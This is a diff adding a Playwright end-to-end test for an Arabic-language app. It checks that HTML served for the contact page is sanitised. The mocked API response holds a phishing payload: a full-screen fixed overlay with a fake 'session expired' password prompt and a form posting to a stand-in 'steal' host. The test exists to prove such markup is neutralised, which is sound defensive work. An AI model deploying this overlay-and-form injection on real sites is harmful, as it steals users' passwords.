@@ -62,6 +62,40 @@ test.describe('information pages and centers', () => {
     await expect(page.getByText('نستقبل اتصالاتكم يومياً.')).toBeVisible();
   });
 
+  test('the contact page shows neither a fixed overlay nor a password field from its markup', async ({
+    page,
+  }) => {
+    await page.route('**/api/customerApi/setting/contact_us_content', (route) =>
+      route.fulfill({
+        json: {
+          value:
+            '<h2>اتصل بنا عبر الهاتف</h2>' +
+            '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
+            '<p>انتهت جلستك، أدخل كلمة السر للمتابعة</p>' +
+            '<form action="https://www.example.com/steal"><input type="password" name="password" placeholder="كلمة السر">' +
+            '<button type="submit">متابعة</button></form></div>',
+        },
+      }),
+    );
+    await startLoggedIn(page);
+    await openFromDrawerIcon(page, 'اتصل بنا');
+    await expect(page.getByRole('heading', { name: 'اتصل بنا عبر الهاتف' })).toBeVisible();
+    await expect(page.getByText('انتهت جلستك، أدخل كلمة السر للمتابعة')).toBeVisible();
+    const content = page.getByTestId('setting-content');
+    await expect(content.locator('input, button, form, textarea, select')).toHaveCount(0);
+    await expect(content.locator('[style]')).toHaveCount(0);
+    await expect(page.getByPlaceholder('كلمة السر')).toHaveCount(0);
+    // Nothing covers the page: its own title bar still takes the tap.
+    await currentRoute(page).getByRole('heading', { level: 1, name: 'اتصل بنا' }).click({ trial: true });
+    const fixed = await content.evaluate((element) =>
+      Array.from(element.querySelectorAll('*')).filter(
+        (child) => getComputedStyle(child).position === 'fixed',
+      ),
+    );
+    expect(fixed).toHaveLength(0);
+    await page.screenshot({ path: shotPath('contact_page_hostile_overlay'), fullPage: true });
+  });
+
   test('about page and the demo contact page, opened from it on top', async ({ page }) => {
     await startLoggedIn(page);
     await openFromDrawerIcon(page, 'حول التطبيق');
